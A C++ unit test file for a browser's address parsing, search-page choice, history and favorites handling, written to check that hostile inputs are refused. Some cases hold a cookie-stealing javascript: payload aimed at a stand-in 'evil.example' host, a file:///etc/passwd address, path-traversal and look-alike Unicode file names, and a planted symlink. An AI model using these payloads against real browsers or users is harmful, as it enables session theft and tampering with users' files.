#include "browser/addresses.h"
#include "browser/favorites.h"
#include "browser/history.h"
#include "browser/panel_places.h"
#include "platform/files/file_io.h"
#include "support/support.h"

namespace browser {
namespace {

using test::Ok;

QString Names(const std::vector<FavoriteEntry>& entries) {
  QStringList names;
  for (const auto& [kind, name, path] : entries) names += kind == FavoriteEntry::Kind::Folder ? name + '/' : name;
  return names.join(' ');
}

TEST(TypedText, IsAnAddressWithADotOrAsANameOfTheLocalNetworkAndIsOtherwiseSearchedForWhole) {
  const std::pair<const char*, const char*> cases[] = {{"two words", "?q=two+words"},
                                                       {"c++ & c# 100%25", "?q=c%2B%2B+%26+c%23+100%2525"},
                                                       {" café", "?q=+café"},
                                                       {"", "?q="},
                                                       {"a.b/c d&e#f", "a.b/c d&e#f"},
                                                       {"localhost", "http://localhost"},
                                                       {"LocalHost:8080", "http://LocalHost:8080"},
                                                       {" localhost:8080/path?a=b ", "http://localhost:8080/path?a=b"},
                                                       {"myhost:3000", "http://myhost:3000"},
                                                       {"intranet/wiki", "http://intranet/wiki"},
                                                       {"[::1]:8080", "http://[::1]:8080"},
                                                       {"[::1]", "http://[::1]"},
                                                       {"wiki", "?q=wiki"},
                                                       {"why?", "?q=why?"},
                                                       {"localhost is down", "?q=localhost+is+down"},
                                                       {"intranet/wiki page", "?q=intranet/wiki+page"},
                                                       {"javascript:alert(1)", "?q=javascript:alert(1)"},
                                                       {"about:blank", "?q=about:blank"},
                                                       {"host:99999", "?q=host:99999"},
                                                       {"10:30", "?q=10:30"},
                                                       {"1/2", "?q=1/2"},
                                                       {"-x/y", "?q=-x/y"},
                                                       {"/home/user/Letters", "/home/user/Letters"},
                                                       {"file:///home/user/Letters", "file:///home/user/Letters"}};
  for (const auto& [typed, address] : cases)
    EXPECT_EQ(TypedAddress(typed).value_or(SearchFor(typed, "?q=")), QString(address)) << typed;
}

// Search words are appended to the page, so a `javascript:` page would run them in the page shown.
TEST(SearchPage, IsTheFirstWebAddressGivenAndTheShippedOneElseNamingWhatWasPassedOver) {
  const QString theirs = "http://search.example/?q=";
  const QString hostile = "javascript:fetch('//evil.example/'+document.cookie)//";
  const std::tuple<QStringList, QString, QString> cases[] = {
      {{"", ""}, kShippedSearchPage, ""},
      {{"", theirs}, theirs, ""},
      {{"HTTPS://a.example/s?q=", theirs}, "HTTPS://a.example/s?q=", ""},
      {{hostile, ""}, kShippedSearchPage, hostile},
      {{hostile, theirs}, theirs, hostile},
      {{"", "file:///etc/passwd?"}, kShippedSearchPage, "file:///etc/passwd?"},
      {{" javascript:x//", "data:text/html,x"}, kShippedSearchPage, " javascript:x//"},
      {{"http:?q=", "https:///x?q="}, kShippedSearchPage, "http:?q="}};
  for (const auto& [pages, prefix, refused] : cases) {
    const SearchPage chosen = ChooseSearchPage(pages);
    EXPECT_EQ(chosen.prefix, prefix) << pages.join(' ').toStdString();
    EXPECT_EQ(chosen.refused, refused) << pages.join(' ').toStdString();
  }
}

TEST(History, MovesARepeatToTheHeadAndPassesOverWhatIsNoPage) {
  const test::Scratch folder;
  History history{platform::SuitePath(folder.Folder())};
  const std::pair<const char*, bool> visits[] = {
      {"a", true}, {"b", true},  {"b", false},        {" a ", true},
      {"A", true}, {" ", false}, {"x?ABOUT:", false}, {"JavaScript:f()", false}};
  for (const auto& [address, added] : visits) EXPECT_EQ(*history.AddToHistory(address), added) << address;
  EXPECT_EQ(history.Addresses().join(' '), "A a b");
  const QByteArray file = folder.Read("history.ini");
  EXPECT_TRUE(file.startsWith("[Browser]\r\nhistory1=A\r\nhistory2=a\r\nhistory3=b\r\nhistory4=\r\n"));
  EXPECT_TRUE(file.endsWith("history100=\r\n"));
}

TEST(History, DropsTheOldestOfAHundredOnlyForANewAddress) {
  const test::Scratch folder;
  QByteArray full = "[BROWSER]\r\n";
  for (int n = 1; n <= 100; ++n) full += QString("history%1=p%1\r\n").arg(n).toLatin1();
  folder.Write("history.ini", full);
  History history{platform::SuitePath(folder.Folder())};
  for (const auto& [address, oldest] : {std::pair{"p50", "p100"}, std::pair{"new", "p99"}}) {
    ASSERT_TRUE(Ok(history.AddToHistory(address)));
    EXPECT_EQ(history.Addresses().size(), 100);
    EXPECT_EQ(history.Addresses().front(), address);
    EXPECT_EQ(history.Addresses().back(), oldest);
  }
}

TEST(History, KeepsNoAddressTooLongToBeOneAndShowsLookAlikesEncoded) {
  const test::Scratch folder;
  const QString longest = "http://a/" + QString(kLongestAddress - 9, 'x');
  const QString planted = "http://huge/" + QString(100'000, 'y');
  folder.Write("history.ini", ("[Browser]\r\nhistory1=" + planted + "\r\nhistory2=http://b/\u00e9\u202e\u2028\u0085")
                                  .toUtf8()
                                  .prepend("\xef\xbb\xbf"));
  History history{platform::SuitePath(folder.Folder())};
  EXPECT_EQ(history.Addresses(), QStringList({"http://b/%C3%A9%E2%80%AE%E2%80%A8%C2%85"}));
  EXPECT_FALSE(*history.AddToHistory(longest + 'x'));
  EXPECT_TRUE(*history.AddToHistory(longest));
  EXPECT_EQ(history.Addresses().size(), 2);
  EXPECT_EQ(history.Addresses().front(), longest);
  // The planted one went with the next save.
  EXPECT_LT(folder.Read("history.ini").size(), kLongestAddress + 2000);
}

TEST(Favorites, ListsFoldersBeforeFilesAndFallsBackToTheRoot) {
  const test::Scratch scratch;
  for (const char* name : {"My Page.url", "[x].url", "ab", "notes.txt", ".net.url", ".directory", "News/Old/a.url"})
    scratch.Write(platform::Path("Favorites") / name, {});
  Favorites favorites(scratch / "Favorites/");
  const auto root = favorites.Show(favorites.Root());
  EXPECT_EQ(Names(root), "NEWS/ .NET [X] AB MY PAGE NOTES");
  const auto news = favorites.Show(root[0].path);
  EXPECT_EQ(Names(favorites.Show(news[0].path)), Names(root));
  EXPECT_EQ(Names(favorites.Show(news[1].path)), ".. A");
  EXPECT_EQ(favorites.Caption(), "Favorites\\NEWS\\OLD");

  std::filesystem::remove_all(favorites.Root());
  EXPECT_EQ(Names(favorites.Show(favorites.ShownFolder())), "");
  EXPECT_EQ(favorites.Caption(), "Favorites");
  EXPECT_TRUE(platform::IsFolder(favorites.Root()));
}

TEST(Favorites, ShowingAFolderActsOnNothingThatItHolds) {
  const test::Scratch scratch;
  test::Planted planted(scratch / "VICTIM");
  planted.In(scratch / "Favorites/Evil");
  planted.In(scratch / "Favorites");
  Favorites favorites(scratch / "Favorites/");
  const auto root = favorites.Show(favorites.Root());
  const auto evil = std::ranges::find(root, "Evil", [](const FavoriteEntry& entry) { return entry.path.filename(); });
  ASSERT_NE(evil, root.end());
  favorites.Show(evil->path);
  EXPECT_EQ(favorites.Caption(), "Favorites\\EVIL");
  EXPECT_TRUE(planted.Untouched());
}

TEST(Favorites, ShowALookAlikeWrittenOutAndANameOfDotsWhole) {
  const test::Scratch scratch;
  for (const char* name : {"\u202eLMTH.KNAB.url", "\u200b.url", "..url", "...url", "\u202eOut/a.url"})
    scratch.Write(platform::Path("Favorites") / name, {});
  Favorites favorites(scratch / "Favorites/");
  EXPECT_EQ(Names(favorites.Show(favorites.Root())), "<U+202E>OUT/ ...URL ..URL <U+200B> <U+202E>LMTH.KNAB");
}

TEST(Favorites, AProposedNameIsAFileThatIsNeitherHiddenNorEmptyNorTooLong) {
  const QString address = "http://bank.example:8080/a";
  const std::pair<QString, QString> cases[] = {
      {"Forum", "Forum"},
      {"../../x", "x"},
      {" .. ", "bank.example"},
      {"", "bank.example"},
      {"\u200b", "bank.example"},
      {"\u202eLMTH.KNAB\u200e", "LMTH.KNAB"},
      {"\u0645\u200c\u0627", "\u0645\u200c\u0627"},
      {"a:b\\c/d", "abcd"},
      {QString(300, 'W'), QString(251, 'W')},
      {QString(200, u'\u00e9'), QString(125, u'\u00e9')},
      {QString("\U0001F600").repeated(100), QString("\U0001F600").repeated(62)},
  };
  for (const auto& [title, proposed] : cases)
    EXPECT_EQ(ProposedFavoriteName(title, address), proposed) << title.toStdString();
  EXPECT_EQ(ProposedFavoriteName("..", "file:///home/a/page.htm"), "Favorite");
}

TEST(Favorites, NoNameLeavesTheShownFolder) {
  const test::Scratch scratch;
  const platform::Path known = scratch.Write("Favorites/Known.URL", {});
  Favorites favorites(scratch / "Favorites");
  EXPECT_EQ(favorites.ShortcutPath("../..\\x:\n"), scratch / "Favorites/....x.url");
  EXPECT_EQ(favorites.ShortcutPath("known"), known);
  for (const char* name : {"", ".", "..", "../out", "a/b"}) EXPECT_TRUE(Ok(favorites.NewFolder(name))) << name;
  EXPECT_EQ(Names(favorites.Show(favorites.Root())), "..OUT/ AB/ KNOWN");
  EXPECT_EQ(platform::ListFolder(scratch.Folder())->size(), 1u);
}

TEST(Shortcut, IsReplacedWholeAndReadByItsFirstAddressLine) {
  const test::Scratch scratch;
  const platform::Path file = scratch.Write("a.url", "[DEFAULT]\nBASEURL=no\n[x]\nurl=http://one/?a=b\nURL=two\n");
  EXPECT_EQ(ReadUrlFile(file), "http://one/?a=b");
  EXPECT_EQ(ReadUrlFile(scratch.Write("a.txt", "URL=no")), "");
  ASSERT_TRUE(Ok(WriteUrlFile(file, "http://new/")));
  EXPECT_EQ(scratch.Read("a.url"), "[InternetShortcut]\r\nURL=http://new/\r\n");
  for (const QString address : {"http://x/a ", " ", "\"quoted\""}) {
    ASSERT_TRUE(Ok(WriteUrlFile(file, address)));
    EXPECT_EQ(ReadUrlFile(file), address);
  }
}

// A favourite from a download may be a link, to a file of the user's elsewhere.
TEST(Shortcut, ThatIsALinkIsNotWrittenThrough) {
  const test::Scratch scratch;
  const platform::Path victim = scratch.Write("victim.txt", "precious\n");
  std::filesystem::create_directory(scratch / "Favorites");
  std::filesystem::create_symlink(victim, scratch / "Favorites/Known.url");
  const platform::Path file = Favorites(scratch / "Favorites").ShortcutPath("known");
  const Result<void> written = WriteUrlFile(file, "http://new/");
  ASSERT_FALSE(written);
  EXPECT_EQ(written.Failure().code, ELOOP);
  EXPECT_EQ(scratch.Read("victim.txt"), "precious\n");
  EXPECT_TRUE(std::filesystem::is_symlink(file));
}

TEST(Shortcut, DISABLED_Child) { ASSERT_TRUE(Ok(WriteUrlFile(test::KilledFolder() / "a.url", "http://new/"))); }

TEST(Shortcut, AKilledSaveLeavesTheOldOrTheNewAndTheNextListingNothingHidden) {
  const test::Scratch scratch;
  const platform::Path folder = scratch / "Favorites";
  test::KilledAtEachStep(
      "Shortcut.DISABLED_Child", folder, [&] { scratch.Write("Favorites/a.url", "[InternetShortcut]\r\nURL=old\r\n"); },
      [&](int step, const std::string& call) {
        Favorites favorites(folder);
        EXPECT_EQ(Names(favorites.Show(folder)), "A");
        EXPECT_EQ(ReadUrlFile(folder / "a.url"), step == 0 ? "http://new/" : "old") << call;
        EXPECT_EQ(test::HiddenFiles(folder), std::vector<std::string>()) << call;
      });
}

// Also where the folder cannot be listed and the root is shown in its place.
TEST(Favorites, GiveWhatTheirTidyingFoundForTheUserToKnow) {
  const test::Scratch scratch;
  scratch.Write("Favorites/a.url", "old\r\n");
  test::SaveOverAChangeCutShort(scratch / "Favorites/a.url", "mine\r\n");
  Favorites favorites(scratch / "Favorites");
  QStringList notes;
  favorites.Show(scratch / "Favorites/gone", &notes);
  favorites.Show(scratch / "Favorites", &notes);
  test::ExpectToldOfTheOldFile(notes, scratch / "Favorites/a.url");
}

TEST(PanelPlaces, CountFromTheFarEdgesOfFormAndPanel) {
  const QString value = "-200,0,200,-40,0,0,-200,-40,5,5,-5,0,0,0,0,255,255,255,Arial,9.5,5,-30,-5";
  EXPECT_FALSE(PanelPlaces::FromFields(framework::Fields(value), {800, 600}));
  const auto places = PanelPlaces::FromFields(framework::Fields(value + ",25"), {800, 600}).value();
  EXPECT_EQ(places.panel, QRect(600, 0, 200, 560));
  EXPECT_EQ(places.BrowserAreaWithPanel, QRect(0, 0, 600, 560));
  EXPECT_EQ(places.list, QRect(5, 5, 190, 0));
  EXPECT_EQ(places.delete_image, QRect(5, 530, 190, 25));
}

}  // namespace
}  // namespace browser
